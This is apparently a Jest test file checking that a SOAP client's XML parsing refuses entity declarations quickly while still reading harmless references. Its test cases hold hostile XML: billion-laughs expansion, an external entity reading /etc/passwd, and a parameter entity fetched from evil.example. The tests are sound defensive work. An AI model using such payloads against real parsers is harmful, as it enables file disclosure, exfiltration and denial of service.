/** @jest-environment node */
import { soapRequest } from './soapRequest';
import { laughs } from './testing/answerReading';
import { plainAnswer } from './testing/gatewayAnswers';

/**
 * Feeds XML with entity declarations and references through `soapRequest` and checks that
 * declarations are refused quickly while harmless references are still read. Each test composes an
 * answer around this envelope, has the replaced fetch return it, then sends one request. The XML
 * declaration is cut off so that a case can put its own prologue in front.
 */
const ENVELOPE = plainAnswer('PMGetAccInfoAPI', '<STATUS>&lol9;</STATUS>').replace(/^<\?xml[^>]*\?>/, '');

/**
 * One Response object is handed out, and its body can be read once, so call this before each
 * request.
 */
function answering(body: string) {
  jest
    .spyOn(globalThis, 'fetch')
    .mockResolvedValue(new Response(body, { status: 200, headers: { 'Content-Type': 'text/xml' } }));
}
afterEach(() => jest.restoreAllMocks());

describe('answers that try to make the parser expand entities are refused, not expanded', () => {
  test.each([
    ['a billion laughs', `<?xml version="1.0"?><!DOCTYPE soap:Envelope [${laughs(9)}]>${ENVELOPE}`],
    ['a billion laughs without declaration', `<!DOCTYPE soap:Envelope [${laughs(9)}]>${ENVELOPE}`],
    ['a lower-case doctype', `<!doctype soap:Envelope [${laughs(9)}]>${ENVELOPE}`],
    ['a doctype after a comment', `<!-- x --><!DOCTYPE soap:Envelope [${laughs(9)}]>${ENVELOPE}`],
    [
      'an external entity',
      `<!DOCTYPE soap:Envelope [<!ENTITY lol9 SYSTEM "file:///etc/passwd">]>${ENVELOPE}`,
    ],
    [
      'a parameter entity from elsewhere',
      `<!DOCTYPE soap:Envelope [<!ENTITY % x SYSTEM "http://evil.example/x.dtd"> %x;]>${ENVELOPE}`,
    ],
    ['an entity declared inside the body', ENVELOPE.replace('<STATUS>', `<STATUS><!ENTITY lol9 "x">`)],
  ])('%s', async (_case, body) => {
    answering(body);
    const started = Date.now();
    await expect(soapRequest({ apiName: 'PMGetAccInfoAPI', body: { MSISDN: '91873456' } })).rejects.toThrow();
    // The time bound tells a refusal from a parser that expands first and fails later.
    expect(Date.now() - started).toBeLessThan(1000);
  });

  test('a reference to an entity nobody declared stays as written', async () => {
    answering(ENVELOPE);
    await expect(soapRequest({ apiName: 'PMGetAccInfoAPI', body: { MSISDN: '91873456' } })).resolves.toEqual({
      STATUS: '&lol9;',
    });
  });

  // 500,000 characters of references become 100,000 ampersands, so a cap on their number would
  // break this.
  test('a huge run of predefined references is read without growing', async () => {
    answering(ENVELOPE.replace('&lol9;', '&amp;'.repeat(100_000)));
    const answer = await soapRequest({ apiName: 'PMGetAccInfoAPI', body: { MSISDN: '91873456' } });
    expect(answer.STATUS).toHaveLength(100_000);
  });
});
